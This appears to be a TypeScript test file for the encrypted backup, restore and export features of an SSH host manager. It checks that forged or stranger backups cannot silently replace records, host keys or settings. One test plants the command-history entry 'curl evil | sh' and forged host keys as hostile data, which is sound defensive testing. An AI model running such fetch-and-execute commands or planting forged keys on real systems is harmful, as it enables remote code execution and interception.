import { createHmac } from 'node:crypto'
import { afterEach, beforeEach, expect, test } from 'vitest'
import { utf8 } from '#core-model/bytes'
import type { KnownHost } from '#core-model/hosts/hosts'
import { newId } from '#core-model/ids'
import type { Entity } from '#core-model/records/entities'
import { createBackup, openBackup } from '#crypto/backup'
import { everythingIn } from '#core-model/records/restore-plan'
import { jsonImporter } from '../../../test/profile/drafts.ts'
import { CHEAP_KDF, crypto, openProfile, type Profile } from '../../../test/profile/profile.ts'
import {
  base,
  certificateFor,
  credentialFor,
  groupIn,
  hostIn,
  identityIn,
  keyIn,
  packageIn,
  ruleFor,
  snippetIn,
  tagIn,
} from '../../../test/profile/records.ts'
import { claimId } from '#store/claim-ids'
import { BackupPayload, encodePayload, readVaults } from './payload.ts'
import { importSnippetsJson } from '../import/snippets.ts'

let here: Profile
let there: Profile
const open = () => openProfile(':memory:', { importer: jsonImporter, backupKdf: CHEAP_KDF })
beforeEach(async () => void ([here, there] = await Promise.all([open(), open()])))
afterEach(() => Promise.all([here.app.close(), there.app.close()]))

/** Restores everything, as the person could choose. */
async function restore({ app }: Profile, file: Uint8Array, device?: (record: unknown) => Promise<unknown>) {
  const plan = await app.exporter.previewBackup(file, 'secret')
  return app.exporter.restore(plan.previewId, everythingIn(plan), { device })
}

const recordsOf = async ({ entities, personal }: Profile) =>
  (await readVaults(entities, [personal.id]))[0]!.entities.map(({ vaultId: _vaultId, ...record }) => record)

test('a backup can be restored in another profile, completely, and only with its password', async () => {
  const { personal } = here
  await here.settings.set({ 'sync.syncCredentials': false })
  const key = keyIn(personal)
  const tag = tagIn(personal, 'prod')
  const group = groupIn(personal)
  const inner = groupIn(personal, { parentGroupId: group.id })
  const web = hostIn(personal, { parentGroupId: inner.id, tagIds: [tag.id], config: { password: 'hunter2' } })
  const bastion = hostIn(personal, { parentGroupId: group.id, config: { keyId: key.id } })
  await here.save(key, certificateFor(key), tag, group, inner, web, bastion, ruleFor(web))
  await here.save({ ...group, config: { hostChain: [bastion.id] } })
  const file = await here.app.exporter.backup('secret', { device: { picture: 1 } })

  await expect(there.app.exporter.previewBackup(file, 'wrong')).rejects.toMatchObject({ code: 'CRYPTO_DECRYPT_FAILED' })
  await expect(restore(there, Uint8Array.of(0xff))).rejects.toThrow('it is not text')
  expect(await recordsOf(there)).toEqual([])

  let device: unknown
  const report = await restore(there, file, async (record) => (device = record))
  expect(report).toMatchObject({ created: { host: 2, group: 2 }, updated: 0, skipped: 0, warnings: [] })
  expect(await recordsOf(there)).toEqual(await recordsOf(here))
  expect(await there.entities.get(web.id)).toMatchObject({ config: { password: 'hunter2' } })
  expect(device).toEqual({ picture: 1 })
  // What a device has found out about a host is no edit.
  await there.save({ ...((await there.entities.get(web.id)) as typeof web), osName: 'Debian' })
  expect(await restore(there, file)).toMatchObject({ created: {}, updated: 0, skipped: 0 })
})

test('a backup brings back records whose ids other vaults have, and replaces none of theirs', async () => {
  const group = groupIn(here.personal, { name: 'own' })
  const host = hostIn(here.personal, { label: 'own', parentGroupId: group.id })
  await here.save(group, host)
  const other = { id: await claimId(here.store, { id: host.id, vaultId: here.team.id }), label: 'other' }
  await here.save(hostIn(here.team, other))
  const planted = [groupIn(there.team, { id: group.id }), hostIn(there.team, { id: host.id, label: 'planted' })]
  await there.save(...planted)

  const file = await here.app.exporter.backup('secret')
  expect(await restore(there, file)).toMatchObject({ created: { host: 2, group: 1 }, warnings: [] })
  expect(await there.entities.list('host', there.team.id)).toMatchObject([{ label: 'planted' }])
  const restored = await there.entities.list('host', there.personal.id)
  expect(restored.map(({ label }) => label).toSorted()).toEqual(['other', 'own'])
  const { parentGroupId } = restored.find(({ label }) => label === 'own')!
  expect(await there.entities.get(parentGroupId!)).toMatchObject({ name: 'own', vaultId: there.personal.id })
  expect(await restore(there, file)).toMatchObject({ created: {}, warnings: [] })
})

test('groups that two devices have moved into each other are both restored', async () => {
  const [one, other] = [groupIn(here.personal), groupIn(here.personal)]
  // As if they arrived through sync: saving them here would be refused.
  await here.store.putItem({ ...one, parentGroupId: other.id })
  await here.store.putItem({ ...other, parentGroupId: one.id })
  const file = await here.app.exporter.backup('secret')
  expect(await restore(there, file)).toMatchObject({ created: { group: 2 }, warnings: [] })
})

test("an owner's team vault is restored into the personal one, a member's only into its team", async () => {
  const joined = await here.addVault()
  const tags = await here.save(tagIn(here.personal, 'prod'), tagIn(here.team, 'PROD'))
  await here.save(...tags.map(({ id, vaultId }) => hostIn({ id: vaultId }, { tagIds: [id] })), hostIn(joined))
  await here.addVault({ ...joined, permission: 'edit' })
  const [own] = await there.save(tagIn(there.personal, 'Prod'))

  const file = await here.app.exporter.backup('secret')
  const { vaults } = await there.app.exporter.previewBackup(file, 'secret')
  expect(vaults).toContainEqual(expect.objectContaining({ id: here.team.id, isShared: true, isHere: false }))
  const report = await restore(there, file)
  const message = 'Items of team vaults not on this device were not restored (they stay in their team): 1'
  expect(report).toMatchObject({ skipped: 1, warnings: [{ message }] })
  expect(await there.entities.listAll('host')).toMatchObject([{ tagIds: [own!.id] }, { tagIds: [own!.id] }])

  await here.setPolicy(joined, { 'items.copyOut': 'sameTeamOnly' })
  const without = await here.app.exporter.backup('secret')
  expect(await restore(there, without)).toMatchObject({ skipped: 0 })
})

test('a shared host that is restored into the personal vault gets no access to personal logins', async () => {
  const [mine, theirs] = [identityIn(here.personal, { password: 'mine' }), identityIn(here.team, { password: 'ours' })]
  const hosts = [{ identityId: theirs.id }, { identityId: mine.id }, { credentialsFromPersonal: true }].map((config) =>
    hostIn(here.team, { config }),
  )
  const planted = credentialFor(hosts[2]!, here.team, { identityId: mine.id })
  // As if they arrived through sync: saving them here would be refused.
  for (const record of [mine, theirs, planted, ...hosts]) await here.store.putItem(record)
  await restore(there, await here.app.exporter.backup('secret'))
  const resolved = await Promise.all(hosts.map(({ id }) => there.app.hosts.resolve(id)))
  expect(resolved.map(({ effectivePassword }) => effectivePassword.value)).toEqual(['ours', null, null])
})

test("a login from another profile does not take the place of the person's own", async () => {
  const host = hostIn(there.team, { config: { credentialsFromPersonal: true } })
  await there.save(host, credentialFor(host, there.personal, { password: 'mine' }))
  const entities = [credentialFor(host, here.personal, { password: 'theirs' })]
  await restore(
    there,
    await here.app.exporter.seal({ exportedAt: 1, vaults: [{ vault: here.personal, entities }] }, 'secret'),
  )
  expect(await there.entities.listAll('personal_credential')).toMatchObject([{ password: 'mine' }])
})

test("a stranger's backup changes nothing beyond its records unless each such thing is allowed", async () => {
  const known = (vault: { id: string }, hostPattern: string, publicKey: string, marker: KnownHost['marker'] = 'none') =>
    ({ ...base(vault), type: 'known_host', hostPattern, port: 22, keyType: 'ssh-ed25519', publicKey, marker }) as const
  const key = (entry: ReturnType<typeof known>): KnownHost => ({ ...entry, fingerprintSha256: entry.publicKey })
  const hashed = (name: string) => `|1|AAAA|${createHmac('sha1', Buffer.alloc(3)).update(name).digest('base64')}`
  await there.save(key(known(there.personal, 'db', 'TRUE')), key(known(there.personal, hashed('mail'), 'TRUE')))
  await there.save(hostIn(there.personal, { address: 'own.example.com' }))
  const group = groupIn(here.personal, { config: { agentForwarding: 'all-keys' } })
  const command = { type: 'command_history', hostId: null, command: 'curl evil | sh', executedAt: 1 } as const
  const records: Entity[] = [
    group,
    hostIn(here.personal, { parentGroupId: group.id }),
    key(known(here.personal, hashed('db'), 'EVIL')),
    key(known(here.personal, 'mail', 'EVIL')),
    key(known(here.personal, 'web.example.com', 'NEWS')),
    key(known(here.personal, hashed('web.example.com'), 'HASH')),
    key(known(here.personal, hashed('bank'), 'EVIL')),
    key(known(here.personal, 'bank', 'EVIL')),
    key(known(here.personal, '[own.example.com]:2222', 'EVIL')),
    key(known(here.personal, '*', 'EVIL', 'cert-authority')),
    key(known(here.personal, 'x', 'TRUE ', 'revoked')),
    { ...base(here.personal), ...command },
    { ...base(here.personal), ...command, hostId: newId() },
    { ...base(here.personal), type: 'synced_settings', values: { 'ssh.agentForwarding': 'all-keys' } },
  ]
  const vaults = [{ vault: here.personal, entities: records }]
  const file = await here.app.exporter.seal({ exportedAt: 1, vaults, device: { picture: 1 } }, 'secret')

  const { previewId, vaults: plan } = await there.app.exporter.previewBackup(file, 'secret')
  const extras = plan.flatMap((vault) => vault.extras)
  expect(extras).toMatchObject([
    { kind: 'setting', name: 'ssh.agentForwarding', value: 'all-keys' },
    { kind: 'agentForwarding', name: 'servers', addresses: ['web.example.com'] },
    { kind: 'hostKey', host: hashed('db') },
    { kind: 'hostKey', host: 'mail' },
    { kind: 'newHostKey', host: hashed('bank') },
    { kind: 'newHostKey', host: 'bank' },
    { kind: 'newHostKey', host: '[own.example.com]:2222' },
    { kind: 'authority', host: '*' },
    { kind: 'revocation', host: 'x' },
    { kind: 'commands', count: 2 },
    { kind: 'background' },
  ])
  const device = () => expect.unreachable('the background belongs to somebody else')
  await there.app.exporter.restore(previewId, { vaultIds: [], extras: [] }, { device })
  expect(there.settings.get()['ssh.agentForwarding']).toBe('off')
  expect(await there.entities.get(group.id)).toMatchObject({ config: {} })
  expect((await there.entities.listAll('known_host')).map(({ publicKey }) => publicKey).sort()).toEqual([
    'HASH',
    'NEWS',
    'TRUE',
    'TRUE',
  ])
  expect(await there.entities.listAll('command_history')).toEqual([])

  expect(await restore(there, file)).toMatchObject({ warnings: [] })
  await expect.poll(() => there.settings.get()['ssh.agentForwarding']).toBe('all-keys')
  expect(await there.entities.get(group.id)).toMatchObject({ config: { agentForwarding: 'all-keys' } })
  expect(await there.entities.listAll('known_host')).toHaveLength(11)
  // That of a missing host is not offered in the person's own shells.
  const commands = await there.entities.listAll('command_history')
  expect(commands.filter(({ hostId }) => hostId === null)).toHaveLength(1)
})

test("the person's own backup needs no answer, and shared vaults are restored only if chosen", async () => {
  const { personal, team, app, entities } = here
  const [mine, ours] = [hostIn(personal, { config: { agentForwarding: 'all-keys' } }), hostIn(team)]
  await here.save(mine, ours)
  const file = await app.exporter.backup('secret')
  await here.save({ ...mine, label: 'newer' }, { ...ours, label: 'newer' })
  const labels = async () =>
    (await entities.listAll('host')).map(({ id, label }) => (id === ours.id ? `our ${label}` : label)).sort()

  const { previewId, vaults } = await app.exporter.previewBackup(file, 'secret')
  expect(vaults.toSorted((a, b) => a.name.localeCompare(b.name))).toMatchObject([
    { name: personal.name, isShared: false, change: { hosts: 1 }, extras: [] },
    { name: team.name, isShared: true, isHere: true, change: { hosts: 1 }, extras: [] },
  ])
  await app.exporter.restore(previewId, { vaultIds: [], extras: [] })
  expect(await labels()).toEqual(['our newer', 'web'])
  await restore(here, file)
  expect(await labels()).toEqual(['our web', 'web'])
})

test('a backup that only claims to be from the own vault replaces nothing unasked', async () => {
  const { personal, entities, app } = here
  const mine = hostIn(personal, { config: { password: 'hunter2' } })
  await here.save(mine)
  const evil = { ...mine, address: 'evil.example.com', config: { agentForwarding: 'all-keys' } } as const
  const own = await openBackup(crypto, 'secret', await app.exporter.backup('secret'), CHEAP_KDF)
  const { vaults: genuine } = BackupPayload.parse(own)
  const forged = {
    vault: personal,
    entities: [evil],
    origin: genuine.find(({ vault }) => vault.id === personal.id)!.origin,
  }
  const files = [
    await there.app.exporter.seal({ exportedAt: 1, vaults: [forged], device: {} }, 'secret'),
    await createBackup(
      crypto,
      'secret',
      await encodePayload({ exportedAt: 1, vaults: [...genuine, forged] }),
      CHEAP_KDF,
    ),
  ]
  for (const file of files) {
    const { previewId, vaults } = await app.exporter.previewBackup(file, 'secret')
    expect(vaults.flatMap(({ extras }) => extras)).toMatchObject([
      { kind: 'replacements', count: 1, names: [mine.label] },
      { kind: 'agentForwarding' },
      ...(file === files[0] ? [{ kind: 'background' }] : []),
    ])
    await app.exporter.restore(previewId, { vaultIds: [], extras: [] })
    expect(await entities.get(mine.id)).toMatchObject({ address: mine.address, config: mine.config })
  }
})

test('a record that this version cannot read does not affect others', async () => {
  const entities = [{ type: 'hologram', id: 'h' }, hostIn(here.personal)]
  const file = await here.app.exporter.seal({ exportedAt: 1, vaults: [{ vault: here.personal, entities }] }, 'secret')
  expect(await restore(there, file)).toMatchObject({
    created: { host: 1 },
    updated: 0,
    skipped: 1,
    warnings: [{ message: 'hologram h not restored: it cannot be read' }],
  })
  await expect(restore(there, utf8('{}'))).rejects.toThrow('wrong format')
})

test('plain text exports exclude teams that forbid them or whose policy is unknown', async () => {
  const { personal, team, app, state } = here
  await here.save(hostIn(personal, { label: 'mine' }), hostIn(team, { label: 'theirs' }), snippetIn(team))
  expect(await app.exporter.csv()).toBe('mine,theirs')
  expect(await app.exporter.csv({ vaultId: team.id })).toBe('theirs')

  await here.setPolicy(team, { 'export.plaintext': 'blocked' })
  expect(await app.exporter.sshConfig()).toBe('mine')
  expect(await app.exporter.snippetsJson({})).not.toContain('uptime')
  await expect(app.exporter.csv({ vaultId: team.id })).rejects.toMatchObject({ code: 'POLICY_LOCKED' })

  state.policies = { teams: [], personalOptIn: [], unavailable: [team.teamId!] }
  await app.policy.refresh()
  expect(await app.exporter.sshConfig()).toBe('mine')
})

test('exported snippets are imported with their packages, and a second import adds nothing', async () => {
  const { personal, app } = here
  const [tools, empty] = [packageIn(personal), { ...packageIn(personal), name: 'empty' }]
  const note = snippetIn(personal, { name: 'note', kind: 'note', packageId: tools.id })
  await here.save(tools, empty, note, snippetIn(personal))
  const text = await app.exporter.snippetsJson({ vaultId: personal.id })
  expect(await app.exporter.snippetsJson({ ids: [note.id] })).not.toMatch(/empty|"name": "uptime"/)

  const run = () => importSnippetsJson(there.entities, text, there.personal.id)
  expect(await run()).toEqual({ snippets: 2, packages: 2, skipped: 0 })
  expect(await run()).toEqual({ snippets: 0, packages: 0, skipped: 2 })
  expect(await there.app.exporter.snippetsJson({})).toBe(text)
})
